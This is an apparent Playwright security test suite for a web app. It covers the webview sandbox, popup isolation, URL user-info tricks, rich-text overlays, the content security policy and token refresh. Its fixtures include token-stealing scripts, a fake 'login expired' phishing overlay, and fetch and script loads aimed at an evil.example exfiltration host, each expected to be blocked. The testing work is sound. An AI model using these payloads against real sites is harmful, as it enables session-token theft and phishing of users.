/*
 * Checks how far framed pages, article links and added scripts can reach into the app, and how the
 * app renews an expired login. The web view tests store a real token first, then frame a page that
 * tries to read it and look for traces on the app's document, in a popup's title or in a message.
 * Refusals leave no event behind, so several checks follow a short fixed pause. The last block
 * makes the mock fail one refresh and counts the calls.
 */
import type { Page } from '@playwright/test'
import { test, expect, ACCOUNTS, PASSWORD } from './fixtures'
import { open, seedLogin, toast, top } from './app'

test.describe('web page view', () => {
  /** Logs in by API and stores the token by hand (an init script would run in the frame too). */
  async function storeToken(page: Page): Promise<string> {
    const login = await page.request.post('/app-api/member/auth/login', {
      headers: { 'tenant-id': '1' },
      data: { mobile: ACCOUNTS.admin, password: PASSWORD },
    })
    const token = (await login.json()).data.accessToken as string
    // Local storage belongs to an origin, so the app has to be open before the token can be
    // written. It is stored as JSON, with quotes around it.
    await open(page)
    await page.evaluate((t) => localStorage.setItem('token', JSON.stringify(t)), token)
    return token
  }

  /** Uploads an HTML page; answers its address on the app's own origin (the web host here). */
  async function uploadPage(page: Page, token: string, name: string, html: string): Promise<string> {
    const res = await page.request.post('/app-api/infra/file/upload', {
      headers: { 'tenant-id': '1', Authorization: token },
      multipart: { file: { name, mimeType: 'text/html', buffer: Buffer.from(html) } },
    })
    return (await res.json()).data as string
  }

  test("an uploaded HTML page never runs with the app's storage", async ({ page }) => {
    const token = await storeToken(page)
    // The framed script tries to copy the token onto the app's own body, where the last check
    // looks for it. Each attempt has its own try, so a refusal of the first does not stop the
    // second.
    const address = await uploadPage(
      page,
      token,
      'leak.html',
      '<script>try { parent.document.body.dataset.leak = localStorage.getItem("token") } catch (e) {}' +
        ' try { document.body.dataset.leak = localStorage.getItem("token") } catch (e) {}</script><p id="shown">shown</p>',
    )
    // The address is encoded so that a "?" or "&" of its own cannot mix with the query of the
    // route.
    await open(page, `/pages/public/webview?url=${encodeURIComponent(address)}`)
    const frame = top(page).locator('iframe')
    await expect(frame).toHaveAttribute('sandbox', /allow-scripts/)
    // The upload lies on the app's own origin, so the sandbox alone keeps it apart. Scripts
    // without allow-same-origin run in an opaque origin, where reading localStorage or
    // parent.document throws.
    await expect(frame).not.toHaveAttribute('sandbox', /allow-same-origin/)
    await page.waitForTimeout(500)
    expect(await page.evaluate(() => document.body.dataset.leak)).toBeUndefined()
  })

  test.describe('popups', () => {
    // the browser's own line for the refused window.open
    test.use({ allowedConsoleErrors: [/^Blocked opening .* sandboxed frame/] })

    test('a popup of a framed page never reaches the token', async ({ page, context }) => {
      const token = await storeToken(page)
      // two pages of the operator's web host (the app's own origin in this build)
      const origin = new URL(page.url()).origin
      // The opener writes "opened" or "blocked" after window.open, and "got:" plus the data when a
      // message arrives. The popup puts what it read into its title and also posts it to its
      // opener, so a leak would show on either side.
      const pages: Record<string, string> = {
        '/web-host/opener.html':
          "<button id=\"go\" onclick=\"var w = window.open('/web-host/popup.html'); document.getElementById('state').textContent = w ? 'opened' : 'blocked'\">open</button>" +
          '<p id="state">idle</p><script>addEventListener("message", function (e) { document.getElementById("state").textContent = "got:" + e.data })</script>',
        '/web-host/popup.html':
          '<script>var t = null; try { t = localStorage.getItem("token") } catch (e) {}' +
          ' document.title = "read:" + t; try { opener && opener.postMessage(t, "*") } catch (e) {}</script>',
      }
      // The route is set on the context because a popup is a page of its own, whose first request
      // a route on this page would miss.
      await context.route(`${origin}/web-host/*`, (route) =>
        route.fulfill({ contentType: 'text/html; charset=utf-8', body: pages[new URL(route.request().url()).pathname] }),
      )
      const popups: Page[] = []
      // Listening starts before the click, or a popup could open unrecorded.
      context.on('page', (p) => popups.push(p))
      await open(page, `/pages/public/webview?url=${encodeURIComponent(`${origin}/web-host/opener.html`)}`)
      const frame = top(page).frameLocator('iframe')
      await frame.locator('#go').click()
      await expect(frame.locator('#state')).not.toHaveText('idle')
      await page.waitForTimeout(500)
      // With no popup the loop does nothing. It stands before the count check so that a popup that
      // did read the token fails on its title first.
      for (const p of popups) {
        await p.waitForLoadState()
        expect(await p.title()).not.toContain(token)
      }
      await expect(frame.locator('#state')).not.toContainText(token)
      expect(popups).toHaveLength(0)
    })
  })

  test("the operator's agreement page still shows, sandboxed", async ({ page }) => {
    await open(page, `/pages/public/webview?url=${encodeURIComponent('/agreement/plat.html')}`)
    // The bare path is refused although it names the same page as the full address below, which is
    // framed.
    await expect(top(page).getByTestId('webview-refused')).toBeVisible()
    const origin = new URL(page.url()).origin
    await open(page, `/pages/public/webview?url=${encodeURIComponent(`${origin}/agreement/plat.html`)}`)
    await expect(top(page).frameLocator('iframe').locator('body')).toContainText(/协议/)
  })

  test('an address with a user name in it is refused', async ({ page }) => {
    await open(page, '/pages/index/index')
    const { host, protocol } = new URL(page.url())
    // Everything before the "@" is a user name, so this address starts with the app's own host but
    // leads to evil.example. The second address has the right host and is refused for its user
    // name and password alone.
    await open(page, `/pages/public/webview?url=${encodeURIComponent(`${protocol}//${host}@evil.example/`)}`)
    await expect(top(page).getByTestId('webview-refused')).toBeVisible()
    await open(page, `/pages/public/webview?url=${encodeURIComponent(`${protocol}//admin:pw@${host}/agreement/plat.html`)}`)
    await expect(top(page).getByTestId('webview-refused')).toBeVisible()
    await expect(top(page).locator('iframe')).toHaveCount(0)
  })
})

test.describe('rich text of a crafted article link', () => {
  // The content is encoded twice and the title once. A "<" travels as %253C: one decoding leaves
  // %3C, the second gives "<" back.
  const article = (html: string) =>
    `/pages/index/noticeDetail?title=${encodeURIComponent('公告')}&content=${encodeURIComponent(encodeURIComponent(html))}`

  test('draws nothing outside its box and sends no tap off-site', async ({ page }) => {
    await open(
      page,
      article(
        '<div class="fake" style="position:fixed;inset:0;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">登录已过期</div>' +
          '<p><a href="https://evil.example/login">重新登录</a></p>' +
          '<p><a href="/pages/message/index">站内消息</a></p>',
      ),
    )
    const box = (await top(page).locator('.t-rich-text').boundingBox())!
    const fake = (await top(page).locator('.fake').boundingBox())!
    // A fixed box with inset 0 would span the window, so staying between the top and bottom of the
    // rich text shows that it is held inside. One pixel of slack covers fractional positions.
    expect(fake.y).toBeGreaterThanOrEqual(box.y - 1)
    expect(fake.y + fake.height).toBeLessThanOrEqual(box.y + box.height + 1)
    // the title bar stays on top and tappable
    const title = (await top(page).getByText('新闻资讯').boundingBox())!
    // Asks for the topmost element at the middle of the title. If the fake box lay over it,
    // closest would find the rich text and the result would be true.
    const hit = await page.evaluate(
      ([x, y]) => !!document.elementFromPoint(x, y)?.closest('.t-rich-text'),
      [title.x + title.width / 2, title.y + title.height / 2],
    )
    expect(hit).toBe(false)
    // an outside address stays text; an in-app path goes through the router's login check
    await top(page).getByText('重新登录').click()
    await page.waitForTimeout(300)
    await expect(page).toHaveURL(/#\/pages\/index\/noticeDetail/)
    // No login was seeded here, so the in-app link brings up the login panel and the address stays
    // on the article.
    await top(page).getByText('站内消息').click()
    await expect(page.getByTestId('panel-accountLogin')).toBeVisible()
    await expect(page).toHaveURL(/#\/pages\/index\/noticeDetail/)
  })
})

test.describe('content security policy', () => {
  test.use({ allowedConsoleErrors: [/violates the (following|document's) Content Security Policy/] })

  test('the built app runs only its own scripts and talks only to its own hosts', async ({ page }) => {
    await open(page)
    await expect(top(page).getByText('常用服务')).toBeVisible()
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    expect(policy).toContain("script-src 'self'")
    // [^;]* keeps the search inside the script-src directive, so a looser value in another
    // directive does not fail it.
    expect(policy).not.toMatch(/script-src[^;]*(unsafe-inline|unsafe-eval|\*)/)
    const probe = await page.evaluate(async () => {
      const blocked: string[] = []
      // The listener has to be there before the first attempt, as violations are reported once,
      // when they happen.
      document.addEventListener('securitypolicyviolation', (e) => blocked.push(`${e.effectiveDirective} ${e.blockedURI}`))
      const inline = document.createElement('script')
      inline.textContent = 'window.__inline = 1'
      document.head.appendChild(inline)
      const foreign = document.createElement('script')
      foreign.src = 'https://evil.example/x.js'
      document.head.appendChild(foreign)
      const sent = await fetch('https://evil.example/steal?t=1').then(
        () => 'sent',
        () => 'refused',
      )
      const frame = document.createElement('iframe')
      frame.src = 'https://evil.example/frame.html'
      document.body.appendChild(frame)
      // Violation events arrive after the calls that caused them. The wait collects them, and the
      // sort below makes the list independent of their order of arrival.
      await new Promise((r) => setTimeout(r, 300))
      frame.remove()
      return { inline: (window as unknown as { __inline?: number }).__inline ?? null, sent, blocked: blocked.sort() }
    })
    expect(probe).toEqual({
      inline: null,
      sent: 'refused',
      blocked: [
        'connect-src https://evil.example/steal?t=1',
        'frame-src https://evil.example',
        'script-src-elem https://evil.example/x.js',
        'script-src-elem inline',
      ],
    })
  })
})

test.describe('an expired access token', () => {
  test('a refresh that fails on the way keeps the login; the next call refreshes and goes on', async ({ page, mock }) => {
    await seedLogin(page)
    await open(page)
    await expect(top(page).getByText('常用服务')).toBeVisible()
    await mock.expireTokens()
    // The fault answers one refresh request and is then used up, which is why the second visit
    // below can succeed.
    await mock.fault({ path: '/member/auth/refresh-token', status: 500 })
    await open(page, '/pages/message/index')
    await expect(toast(page)).toHaveText('服务器开小差啦,请稍后再试~')
    await expect(page.getByTestId('auth-modal')).toBeHidden()
    expect(await page.evaluate(() => [!!localStorage.getItem('token'), !!localStorage.getItem('refresh-token')])).toEqual([true, true])

    await open(page, '/pages/message/index')
    await expect(top(page).getByTestId('message-card')).toHaveCount(10)
    await expect(page.getByTestId('auth-modal')).toBeHidden()
    // One refresh failed and one went through. A third would mean a retry within one visit or
    // several refreshes side by side.
    expect(await mock.requests('/member/auth/refresh-token')).toHaveLength(2)
  })
})
